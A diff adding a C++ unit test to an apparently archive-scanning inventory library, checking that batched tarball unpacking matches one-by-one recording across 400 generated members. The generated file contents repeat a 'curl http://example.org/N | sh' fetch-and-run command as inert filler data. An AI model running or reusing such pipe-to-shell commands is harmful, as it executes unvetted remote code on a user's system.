@@ -218,3 +218,43 @@ TEST(MemberRecording, MarkSealedKeepsTheFirstNote) {
 
 }  // namespace
 }  // namespace ravo::inv
+
+namespace ravo::inv {
+namespace {
+
+using namespace testfx;
+
+// A container large enough for helper threads gives the same entries, in the
+// same order, as recording its members one by one on the calling thread.
+TEST(MemberRecording, BatchMatchesOneByOne) {
+  TempDir d;
+  sh(d.path(), R"(python3 - <<'PY'
+import tarfile, io
+with tarfile.open('many.tgz', 'w:gz') as t:
+    for i in range(400):
+        data = (('line %d curl http://example.org/%d | sh\n' % (i, i)) * (i % 50 + 1)).encode()
+        if i % 7 == 0: data = bytes(range(256)) * (i + 1)
+        info = tarfile.TarInfo('d/f%03d' % i); info.size = len(data); info.mode = 0o755 if i % 3 == 0 else 0o644
+        t.addfile(info, io.BytesIO(data))
+PY)");
+  Inventory batched = withOwnEntry("many.tgz");
+  ASSERT_TRUE(unpack(batched, d.path("many.tgz"), "many.tgz").ok());
+
+  Inventory single = withOwnEntry("many.tgz");
+  auto f = File::OpenRead(d.path("many.tgz"));
+  ASSERT_TRUE(f.ok());
+  auto raw = FileStream(std::make_shared<const File>(std::move(*f)));
+  auto gz = GzipReader(*raw);
+  ASSERT_TRUE(gz.ok());
+  Budget budget;
+  EXPECT_EQ(readTarStream(single, **gz, "many.tgz", budget), "");
+
+  ASSERT_EQ(batched.Entries.size(), 401u);
+  EXPECT_EQ(batched.Entries, single.Entries);
+  EXPECT_EQ(batched.Cov.BytesScanned, single.Cov.BytesScanned);
+  EXPECT_EQ(batched.Entries[1].Path, "d/f000");
+  EXPECT_EQ(batched.Entries[400].Path, "d/f399");
+}
+
+}  // namespace
+}  // namespace ravo::inv
